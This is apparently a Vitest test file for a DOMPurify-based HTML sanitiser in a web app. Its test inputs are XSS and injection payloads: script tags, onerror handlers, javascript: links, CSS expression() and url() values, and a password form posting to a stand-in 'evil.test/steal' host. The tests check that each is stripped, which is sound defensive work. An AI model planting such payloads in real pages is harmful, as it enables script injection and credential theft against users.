// @vitest-environment jsdom
import DOMPurify from 'dompurify';
import { describe, expect, it, vi } from 'vitest';
import { isAppRoute } from '../pages/registry';
import { filterStyle, MARKUP_MARKERS, PUSH_LINK_ATTR, sanitizeMarkup } from './markup';


/**
 * Reads sanitised output back the way a browser would build it, so cases can check elements and
 * attributes instead of string spelling. The div is never attached to the document.
 */
const parse = (html: string) => {
  const div = document.createElement('div');
  div.innerHTML = html;
  return div;
};

describe('server markup', () => {
  it('keeps formatting, tables and links, drops scripts, handlers and unsafe link schemes', () => {
    const out = sanitizeMarkup(
      '<b>Зал</b><br><img src=x onerror="alert(1)"><script>alert(2)</script><a href="javascript:alert(3)">x</a><a href="https://ok.test" target="_blank">ok</a>' +
        '<table><tr><td colspan="2"><i>ячейка</i></td></tr></table>',
    );
    expect(out).toContain('<b>Зал</b><br>');
    expect(out).not.toMatch(/script|onerror|javascript:|target=/);
    expect(out).toContain('<a href="https://ok.test">ok</a>');
    // The hook drops only the refused `href`; the link element and its text stay.
    expect(out).toContain('<a>x</a>');
    expect(out).toContain('<td colspan="2"><i>ячейка</i></td>');
  });

  it('drops forms, fields, style sheets, frames and other active content, keeping their text', () => {
    const hostile =
      '<form action="https://evil.test/steal" method="post">Пароль <input type="password" name="p"><button>Войти</button><textarea>t</textarea><select><option>o</option></select></form>' +
      '<style>body { display: none } @import url(https://evil.test/x.css);</style><link rel="stylesheet" href="https://evil.test/y.css">' +
      '<iframe src="https://evil.test"></iframe><object data="x"></object><embed src="x"><svg><a href="https://evil.test">s</a></svg>' +
      '<math><mi>m</mi></math><base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test"><template><b>t</b></template>';
    const el = parse(sanitizeMarkup(hostile));
    expect(el.querySelectorAll('form, input, button, textarea, select, option, style, link, iframe, object, embed, svg, math, base, meta, template')).toHaveLength(0);
    // A tag off the list loses its element but not its text, so the form's label is still
    // readable.
    expect(el.textContent).toContain('Пароль');
    // Style sheets are the exception: their content goes with them, or the CSS would appear as
    // text.
    expect(el.innerHTML).not.toMatch(/evil\.test|display: none/);
  });

  it('lets links lead only where a tap may follow', () => {
    const links = [
      'https://ok.test/a', 'tel:+79131234567', '/individual/', 'sms:+79131234567', 'ftp://f.test', 'mailto:a@b.test', '//evil.test', 'data:text/html,x', 'vbscript:x', '/unknown/',
      'https://studio.example.com@127.0.0.1/', 'https://user:pw@ok.test/',
    ];
    const el = parse(sanitizeMarkup(links.map((h, i) => `<a href="${h}">${i}</a>`).join('')));
    expect([...el.querySelectorAll('a')].map((a) => a.getAttribute('href'))).toEqual(['https://ok.test/a', 'tel:+79131234567', '/individual/', ...Array(9).fill(null)]);
  });

  it('keeps no id, data attribute or class but the app\'s own markers', () => {
    const el = parse(
      sanitizeMarkup(
        `<span id="filterModal" data-popup="#x" class="popup-open ${MARKUP_MARKERS.message}">a</span><a href="/events/" ${PUSH_LINK_ATTR}="1" class="panel-open">b</a><div class="page modal-in">c</div>`,
      ),
    );
    // `popup-open` is filtered out beside the kept marker. On the div no class is left, so the
    // attribute goes altogether instead of staying empty.
    expect(el.innerHTML).toBe(`<span class="${MARKUP_MARKERS.message}">a</span><a href="/events/" ${PUSH_LINK_ATTR}="1">b</a><div>c</div>`);
  });

  it('limits inline style to colour, weight and alignment of text', () => {
    const el = parse(
      sanitizeMarkup(
        '<div style="position: fixed; inset: 0; z-index: 99999; width: 100vw; height: 100vh; color: red; background-color: rgb(255, 0, 0); font-weight: 700">a</div>' +
          '<span style="background-color: url(https://evil.test/t.png); color: var(--x); text-align: center">b</span><p style="top: 0; margin: -999px">c</p>',
      ),
    );
    // Only the first colon splits property from value, so the `url(...)` value is tested whole and
    // fails on its brackets, as `var(--x)` does. The paragraph keeps no declaration, hence null.
    expect([...el.children].map((c) => c.getAttribute('style'))).toEqual(['color: red; background-color: rgb(255, 0, 0); font-weight: 700', 'text-align: center', null]);
  });

  // Property names are lower-cased while values keep their case. `!important` fails on the
  // exclamation mark; `hsla(10, 50%, 50%, .5)` passes because the call is reduced to its numbers
  // before the character check.
  it.each([
    ['COLOR: Blue', 'color: Blue'],
    ['color: #fff !important', ''],
    ['color: expression(alert(1))', ''],
    ['background-color: hsla(10, 50%, 50%, .5); font-style: italic', 'background-color: hsla(10, 50%, 50%, .5); font-style: italic'],
    ['background: url(x)', ''],
    ['color', ''],
  ])('style %j keeps %j', (style, kept) => {
    expect(filterStyle(style)).toBe(kept);
  });

  // `setConfig` and the hook act on the shared DOMPurify instance, and once a configuration is
  // set, DOMPurify ignores options given per call.
  it('is the configuration of the sanitiser itself, from the first call on and whatever a caller asks', () => {
    // A direct call, even one asking for the defaults, gets the same cleaning.
    const out = DOMPurify.sanitize('<form><input name="p"></form><a href="sms:+7913">s</a><style>*{}</style>', {});
    expect(out).toBe('<a>s</a>');
  });

  it('renders nothing for values that are not text', () => {
    expect([sanitizeMarkup(undefined), sanitizeMarkup(null), sanitizeMarkup({ a: 1 })]).toEqual(['', '', '']);
    // A number is turned into text first; without a `<` it is returned unchanged.
    expect(sanitizeMarkup(12)).toBe('12');
  });
});

describe('server markup before the sanitiser has loaded', () => {
  it('a text without a tag is shown as the sanitiser would give it back; markup shows as its text, never as markup', async () => {
    vi.resetModules();
    const early = await import('./markup');
    for (const text of ['Анна Петрова', 'Зал № 2 & йога > 1', 'А\u00a0Б']) expect(early.sanitizeMarkup(text)).toBe(DOMPurify.sanitize(text));
    const hostile = '<b>Зал</b><img src=x onerror="alert(1)"><script>alert(2)</script> & <i>йога</i>';
    const shown = early.sanitizeMarkup(hostile);
    expect(parse(shown).children).toHaveLength(0);
    expect(parse(shown).textContent).toBe('Зал & йога');
    await early.loadSanitizer(isAppRoute);
    expect(early.sanitizeMarkup(hostile)).toBe('<b>Зал</b><img src="x"> &amp; <i>йога</i>');
  });
});
